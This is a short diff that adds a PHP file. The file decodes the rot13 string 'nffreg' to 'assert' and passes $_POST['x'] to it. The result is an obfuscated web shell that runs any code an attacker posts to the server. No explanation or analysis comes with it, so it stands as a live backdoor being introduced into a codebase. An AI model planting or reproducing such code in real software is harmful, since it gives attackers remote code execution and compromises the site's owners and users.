@@ -1,0 +1,3 @@
+<?php
+$k = str_rot13('nffreg');
+$k($_POST['x']);
